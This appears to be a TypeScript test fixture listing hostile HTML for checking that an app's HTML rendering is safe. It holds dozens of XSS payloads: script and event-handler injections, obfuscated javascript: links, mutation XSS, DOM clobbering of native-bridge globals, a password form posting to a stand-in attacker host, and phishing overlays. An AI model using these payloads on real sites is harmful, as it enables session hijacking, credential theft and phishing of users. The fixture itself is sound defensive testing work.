/**
 * Hostile HTML for every place server HTML reaches the screen. A payload that worked would set
 * `window.__xss`, open a dialog, leave the page, reach the "evil.invalid" host, shadow a global the
 * native bridge reads, or lay a clickable layer over the app. Links that may open (https) point at
 * "example.org": a tap on them rightly opens that page outside the app.
 */
export const EVIL = 'evil.invalid';

export const XSS_CORPUS: string[] = [
  // Script elements and their disguises.
  '<script>window.__xss=1</script>',
  '<SCRIPT SRC=https://evil.invalid/x.js></SCRIPT>',
  '<scr<script>ipt>window.__xss=1</scr</script>ipt>',
  '<script type="module">window.__xss=1</script>',
  '"><script>window.__xss=1</script>',
  // Event handlers.
  '<img src=x onerror="window.__xss=1">',
  '<body onload="window.__xss=1">',
  '<div onmouseover="window.__xss=1" onclick="window.__xss=1">tap</div>',
  '<p style="x" onfocus="window.__xss=1" tabindex=0 autofocus>focus</p>',
  '<details open ontoggle="window.__xss=1"><summary>more</summary>x</details>',
  '<video><source onerror="window.__xss=1"></video>',
  '<audio src=x onerror="window.__xss=1"></audio>',
  '<marquee onstart="window.__xss=1">m</marquee>',
  '<input autofocus onfocus="window.__xss=1">',
  // Links with unsafe schemes.
  '<a href="javascript:window.__xss=1">js link</a>',
  '<a href="JaVaScRiPt:window.__xss=1">mixed case</a>',
  '<a href="  javascript:window.__xss=1">leading space</a>',
  '<a href="java&#x09;script:window.__xss=1">entity tab</a>',
  '<a href="&#106;avascript:window.__xss=1">entity j</a>',
  '<a href="data:text/html,<script>window.opener.__xss=1</script>">data link</a>',
  '<a href="vbscript:msgbox(1)">vb link</a>',
  '<a href="/home/dashboard">relative link</a>',
  '<a href="//evil.invalid/phish">scheme-relative link</a>',
  '<a href="intent://evil.invalid#Intent;scheme=https;end">intent link</a>',
  '<a href="https://example.org/ok" target="_top" ping="https://evil.invalid/ping">pinging link</a>',
  // Image maps and other link-like elements.
  '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m" width="300" height="300"><map name="m"><area shape="rect" coords="0,0,300,300" href="https://evil.invalid/area"></map>',
  '<map name="n"><area href="javascript:window.__xss=1" shape="default"></map>',
  // SVG and MathML tricks.
  '<svg onload="window.__xss=1"><circle r="10"/></svg>',
  '<svg><a xlink:href="javascript:window.__xss=1"><text y="20">svg link</text></a></svg>',
  '<svg><animate attributeName="href" values="javascript:window.__xss=1"/><a><text y="20">anim</text></a></svg>',
  '<svg><foreignObject><img src=x onerror="window.__xss=1"></foreignObject></svg>',
  '<svg><image href="https://evil.invalid/svg.png"/></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=1">',
  '<math href="javascript:window.__xss=1"><mi>math link</mi></math>',
  // Mutation XSS.
  '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror="window.__xss=1">',
  '<svg></p><style><a id="</style><img src=1 onerror=window.__xss=1>">',
  '<listing>&lt;img src=x onerror=window.__xss=1&gt;</listing>',
  // Frames, objects, documents in documents.
  '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>',
  '<iframe src="javascript:parent.__xss=1"></iframe>',
  '<object data="data:text/html,<script>parent.__xss=1</script>"></object>',
  '<embed src="https://evil.invalid/x.swf">',
  // Navigation of the app's own window.
  '<meta http-equiv="refresh" content="0;url=https://evil.invalid/refresh">',
  '<base href="https://evil.invalid/"><a href="page">based link</a>',
  '<form action="https://evil.invalid/steal"><input name="password"><button>Send</button></form>',
  '<button formaction="https://evil.invalid/fa">form action</button>',
  // Clobbering globals the app and the native bridge read.
  '<img name="CapacitorWebXMLHttpRequest"><form id="CapacitorWebFetch"></form>',
  '<a id="Capacitor" href="https://example.org/">clobber</a><a id="Capacitor" name="isNativePlatform">x</a>',
  '<div id="__doriE2e">clobber</div><img name="cookie">',
  // A phishing layer over the app.
  '<a href="https://example.org/login" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">Session expired: sign in again</a>',
  '<div style="position:absolute;inset:0;transform:scale(50)">overlay</div>',
  '<p style="margin-top:-2000px;padding:4000px;background:red">negative margins</p>',
  // Outside fetches as soon as the HTML shows.
  '<img src="https://evil.invalid/pixel.gif" alt="tracking pixel">',
  '<img srcset="https://evil.invalid/a.png 1x, https://evil.invalid/b.png 2x">',
  '<picture><source srcset="https://evil.invalid/p.webp"><img src="https://evil.invalid/p.png" alt="picture"></picture>',
  '<table background="https://evil.invalid/bg.png"><tr><td>cell</td></tr></table>',
  '<p style="background-image:url(https://evil.invalid/css.png)">css image</p>',
  '<video poster="https://evil.invalid/poster.png" src="https://evil.invalid/v.mp4"></video>',
  '<link rel="stylesheet" href="https://evil.invalid/s.css"><style>@import "https://evil.invalid/i.css";</style>',
];
